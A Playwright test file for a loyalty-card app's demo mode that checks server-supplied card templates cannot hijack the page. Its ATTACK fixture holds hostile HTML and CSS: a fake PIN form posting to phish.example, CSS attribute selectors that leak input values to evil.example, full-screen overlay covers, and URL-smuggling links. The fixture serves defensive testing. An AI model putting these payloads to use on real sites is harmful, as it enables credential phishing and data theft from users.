// The server's card templates on the real page in demo mode, multi brand: the demo's own templates draw
// the wallet cards, the card front, the rear and the rewards as they always did, and templates that try
// to collect a PIN, cover the app, restyle its pages, ask other hosts or take another card's place do
// none of it, in each of the four places.
import type { Page } from "playwright-core";
import { useBrowser } from "../harness";
import { englishText, openApp, pageCurrent, pageShown, settled, tapOn } from "./_appPage";

const h = useBrowser();

const CARD = "app.ui.card.card--";

async function toWallet(page: Page): Promise<void> {
  await pageCurrent(page, "ConnectionSettingsPage");
  await page.click("#connectionSettingPage--multiBrandDemoButton");
  await pageShown(page, "carouselPage", true);
  await tapOn(page, "#offersMenuButton");
  await page.waitForFunction(() => getComputedStyle(document.getElementById("carouselPage")!).marginLeft === "272px");
  const walletRow = await page.evaluate((text) => {
    const rows = Array.from(document.querySelectorAll("#MenuPage [id$='--menuNavList'] .zovMLIB")) as HTMLElement[];
    return rows.find((r) => r.textContent!.trim() === text)!.id;
  }, englishText("wallet"));
  await tapOn(page, "#" + walletRow);
  await pageShown(page, "WalletPage", true);
}

/** Text and size of each drawn part of the four places. */
const faces = (page: Page) =>
  page.evaluate((card) => {
    const drawn = (el: Element | null) =>
      el ? Array.from(el.children).filter((c) => c.localName !== "style" && !c.classList.contains("walletDividerWrapper")).map((c) => {
        const r = c.getBoundingClientRect();
        return [c.textContent!.replace(/\s+/g, " ").trim(), Math.round(r.width), Math.round(r.height)];
      }) : null;
    return {
      wallet: drawn(document.getElementById("walletView--loyaltyCardsPlaceHolder")),
      front: drawn(document.getElementById(card + "cardFrontPlaceHolder")),
      rear: drawn(document.getElementById(card + "cardRearPlaceHolder")),
      rewards: drawn(document.getElementById(card + "rewardsPlaceHolder")),
    };
  }, CARD);

/** How the demo templates' own rules drew their elements: the computed values their rules declare. */
const looks = (page: Page) =>
  page.evaluate(() => {
    const look = (selector: string, properties: string[]) => {
      const el = document.querySelector(selector) as HTMLElement | null;
      if (!el) return null;
      const style = getComputedStyle(el);
      return properties.map((p) => style.getPropertyValue(p));
    };
    const front = document.querySelector(".lindwellfront") as HTMLElement | null;
    return {
      wallet: look(".lindwellwalletcard", ["border-top-left-radius", "background-color", "color", "font-weight", "cursor"]),
      front: look(".lindwellfront", ["position", "border-top-left-radius", "background-color", "color", "overflow"]),
      // the front's height comes from its padding rule: 63% of its width
      frontShape: front ? Math.abs(front.offsetHeight - 0.63 * front.offsetWidth) <= 1 && front.offsetWidth === front.parentElement!.clientWidth : null,
      frontName: look(".lindwellfrontName", ["position", "font-weight"]),
      rearStripe: look(".lindwellbackStripe", ["background-color"]),
      rearCode: look(".lindwellbackCode", ["display", "background-color", "min-height"]),
    };
  });

test("the demo's card templates draw the wallet cards, the front, the rear and the rewards as before", async () => {
  const { page, errors } = await openApp(h);
  await toWallet(page);
  const wallet = await faces(page);
  const walletLook = (await looks(page)).wallet;
  await tapOn(page, "[data-wallet-card='0']");
  await pageShown(page, "CardPage", true);
  const card = await faces(page);
  expect([wallet.wallet!.map((c) => c[0]), card.front!.map((c) => c[0]), card.rear!.map((c) => c[0]), card.rewards!.map((c) => c[0])]).toEqual([
    ["Lindwell Pharmacy", "Harbour Fresh Market"],
    ["Lindwell Pharmacy MARTIN KESSLER Card 60451230002018 Membership 500020168 Member since 12/5/2012 Valid to 10/31/2012"],
    ["Lindwell Pharmacy"],
    ["Test Reward", "", "Cash Back $ 34.56 Cash back on this year's purchases"],
  ]);
  // the templates' rules still reach their elements, as the templates declare them
  expect({ ...(await looks(page)), wallet: walletLook }).toEqual({
    wallet: ["12px", "rgb(46, 125, 50)", "rgb(241, 248, 233)", "700", "pointer"],
    front: ["relative", "12px", "rgb(241, 248, 233)", "rgb(46, 125, 50)", "hidden"],
    frontShape: true,
    frontName: ["absolute", "700"],
    rearStripe: ["rgb(46, 125, 50)"],
    rearCode: ["inline-block", "rgb(255, 255, 255)", "80px"],
  });
  expect(errors).toEqual([]);
});

// what the templates below try: a PIN form, covers over the whole screen, rules for the app's bar and its
// inputs, requests to other hosts from styles, links that replace the page or lead elsewhere
const ATTACK = `
<style>
@import url(http://evil.example/sheet.css);
.zovMBar{display:none !important}
input[value^="5"]{background:url(https://evil.example/first-5)}
input[value^="59"]{background:url(https://evil.example/first-59)}
.cover{position:fixed;top:0;left:0;width:100%;height:100%;z-index:2147483647;background:rgba(200,0,0,0.4)}
.stick{position:sticky;top:0}
@font-face{font-family:farfont;src:url(http://evil.example/font.woff)}
.far{font-family:farfont;background:url(http://evil.example/bg.png)}
</style>
<div class="cover"></div>
<div class="wide" style="position:absolute;top:-3000px;left:-3000px;width:9000px;height:9000px;z-index:2147483647;background:rgba(0,0,200,0.4)"></div>
<div class="stick" style="position:sticky;top:0">s</div>
<form class="tpl" action="https://phish.example/collect" method="get"><p>Your session has expired. Please confirm your card PIN</p>
<input class="tpl" type="password" name="pin"><button class="tpl" formaction="https://phish.example/b">OK</button></form>
<a class="tpl" href="https://retail.example/" target="_top">shop</a>
<a class="other" href="/\\evil.example/p1">a</a><a class="other" href="\\\\evil.example/p2">b</a><a class="other" href="/\t/evil.example/p3">c</a>
<img class="other" src="/\\evil.example/p4.png"><img class="other" src="\\\\evil.example/p5.png"><span class="far">f</span>
`;

const TEMPLATES = {
  cardWalletTemplate: ATTACK + '<div class="w" onclick="{action}">{cardName} <span class="inner" data-wallet-card="1">open</span></div>',
  cardFrontImage: ATTACK + '<div class="f">{cardName}</div>',
  rearImage: ATTACK + '<div id="bcTarget"></div><div class="r">{cardName}</div>',
  rewardimage: ATTACK + '<div class="rw">{rewardName}</div>',
};

/** What the templates reached: their controls, positions and links, what lies at (200, 400) and the bar. */
const reached = (page: Page) =>
  page.evaluate(() => {
    const all = (s: string) => Array.from(document.querySelectorAll(s)) as HTMLElement[];
    const hit = document.elementFromPoint(200, 400);
    const bar = (document.querySelector("#" + (window as any).app.getCurrentPage().getId().replace(/\./g, "\\.") + " .zovMBar") as HTMLElement | null);
    return {
      templates: all(".cover").length > 0,
      controls: all("form.tpl, .tpl:is(input, button), input[name=pin], [formaction], .tpl[target]").length,
      fixedOrSticky: all(".cover, .wide, .stick").filter((e) => ["fixed", "sticky"].includes(getComputedStyle(e).position)).length,
      otherHosts: all("a.other[href], img.other[src]").length,
      pointOnTheApp: !!hit && !hit.closest(".cover, .wide"),
      bar: !!bar && bar.offsetHeight > 0 && getComputedStyle(bar).display !== "none",
    };
  });

test("templates in the wallet, the card front, the rear and the rewards collect nothing, cover nothing and ask no other host", async () => {
  const app = await openApp(h);
  const { page, errors } = app;
  await page.waitForFunction(() => !!(window as any).QuorinDemoData && !!(window as any).util);
  await page.evaluate((templates) => {
    const w = window as any;
    const encoded: Record<string, string> = {};
    for (const [field, html] of Object.entries(templates)) encoded[field] = w.util.encode(html);
    const seen = new Set<object>();
    const visit = (value: any) => {
      if (!value || typeof value !== "object" || seen.has(value)) return;
      seen.add(value);
      if (value instanceof Map) return value.forEach(visit);
      for (const key of Object.keys(value)) {
        if (key in encoded && typeof value[key] === "string" && value.isPhotoCard !== true && !("paymentTemplateCode" in value)) value[key] = encoded[key];
        else visit(value[key]);
      }
    };
    visit(w.QuorinDemoData.entries);
  }, TEMPLATES);
  await toWallet(page);
  // an input of the app that holds a PIN in its markup, beside the templates' attribute rules
  await page.evaluate(() => {
    const input = document.createElement("input");
    input.setAttribute("value", "5937");
    document.getElementById("WalletPage")!.appendChild(input);
  });
  expect(await reached(page)).toEqual({ templates: true, controls: 0, fixedOrSticky: 0, otherHosts: 0, pointOnTheApp: true, bar: true });

  // the first card's inner element brought the second card's mark: a click on it opens the first card all
  // the same (the template's own cover lies over its box, so the click goes to the element itself)
  await page.evaluate(() => (document.querySelector("#walletView--loyaltyCardsPlaceHolder .inner") as HTMLElement).click());
  await pageShown(page, "CardPage", true);
  await page.waitForFunction((card) => document.querySelectorAll("#" + card.replace(/\./g, "\\.") + "rewardsPlaceHolder .rw").length > 0, CARD);
  expect(await page.evaluate((card) => document.getElementById(card + "cardFrontPlaceHolder")!.querySelector(".f")!.textContent, CARD)).toBe("Lindwell Pharmacy");
  expect(await reached(page)).toEqual({ templates: true, controls: 0, fixedOrSticky: 0, otherHosts: 0, pointOnTheApp: true, bar: true });

  // back on the wallet: its header is shown and its menu button can be tapped
  await page.evaluate(() => (window as any).app.getPage("CardPage").fireNavButtonTap());
  await pageShown(page, "WalletPage");
  expect(await reached(page)).toMatchObject({ pointOnTheApp: true, bar: true });
  await tapOn(page, "#walletView--walletAddCardButton");
  await expect.poll(() => app.dialogs.length).toBeGreaterThan(0);
  await settled(page);
  expect(app.dialogs).toEqual([englishText("demo_mode_message")]);

  expect(app.asked.filter((u) => /evil\.example|phish\.example|retail\.example/.test(u))).toEqual([]);
  expect(app.serverRequests()).toEqual([]);
  expect(errors).toEqual([]);
});
